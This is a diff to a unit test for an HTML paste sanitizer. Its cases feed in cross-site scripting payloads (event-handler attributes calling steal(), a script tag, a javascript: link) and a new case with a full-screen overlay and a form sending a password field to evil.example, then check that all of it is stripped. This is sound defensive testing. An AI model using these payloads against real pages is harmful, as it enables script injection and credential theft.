@@ -7,7 +7,9 @@ describe('sanitizePasted', () => {
     ['<img src="x" onerror="steal()">', '<img src="x">'],
     ['<img/src="x"/onerror=steal() onload = "steal()">', '<img src="x">'],
     ['<p ONCLICK="steal()">hola <b>profe</b></p><script>steal()</script>', '<p>hola <b>profe</b></p>'],
-    ['<a href="javascript:steal()">a</a><span style="color: red">b</span>', '<a>a</a><span style="color: red">b</span>'],
+    ['<a href="javascript:steal()">a</a><span style="color: red">b</span>', '<a>a</a><span style="color: red;">b</span>'],
+    // What a shown message would lose, the editor loses too.
+    ['<div style="position: fixed; inset: 0; color: red">x</div><form action="https://evil.example"><input name="pw"></form>', '<div style="color: red;">x</div>'],
   ])('%s becomes %s', (pasted, kept) => {
     expect(sanitizePasted(pasted)).toBe(kept);
   });
